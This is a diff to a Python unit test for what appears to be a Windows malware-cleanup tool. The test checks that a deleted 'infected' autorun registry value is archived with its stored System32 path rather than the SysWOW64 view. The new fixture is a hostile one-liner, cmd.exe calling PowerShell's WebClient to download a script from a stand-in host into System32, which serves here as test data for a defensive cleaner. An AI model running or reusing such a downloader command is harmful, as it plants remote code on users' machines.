@@ -80,7 +80,8 @@ class RefusedChanges(unittest.TestCase):
 class ArchivedAsStored(unittest.TestCase):
     # The 32-bit view shows System32 as SysWOW64 on a 64-bit system; the
     # archive must hold what was removed.
-    STORED = "C:\\Windows\\System32\\mshta.exe " + s.MSHTA_INLINE[len("mshta "):]
+    STORED = ("cmd.exe /c powershell -c (New-Object Net.WebClient).DownloadFile('http://x.example/a.js',"
+              "'C:\\Windows\\System32\\a.js')")
 
     def test_the_archive_holds_the_stored_text(self):
         prefix = winelib.Prefix.clone("archived-as-stored")
@@ -92,12 +93,12 @@ class ArchivedAsStored(unittest.TestCase):
         self.assertEqual(r.code, 5, r.output)
         records = [b for _, b in winelib.log_records(r.log_text())]
         # The run saw the translated text ...
-        self.assertTrue([b for b in records if b.startswith("INFO: Deleted infected value [Wow]") and "SysWOW64" in b],
+        self.assertTrue([b for b in records if b.startswith("INFO: Deleted infected value [Wow]") and "syswow64" in b.lower()],
                         records)
         # ... and archived the stored one, under the name its content gives.
         entries = s.archive_entries(r.archive_path())
         self.assertIn((s.expected_entry_name("autorun_js", self.STORED), self.STORED), entries)
-        self.assertFalse([text for _, text in entries if "SysWOW64" in text], entries)
+        self.assertFalse([text for _, text in entries if "syswow64" in text.lower()], entries)
 
 
 if __name__ == "__main__":
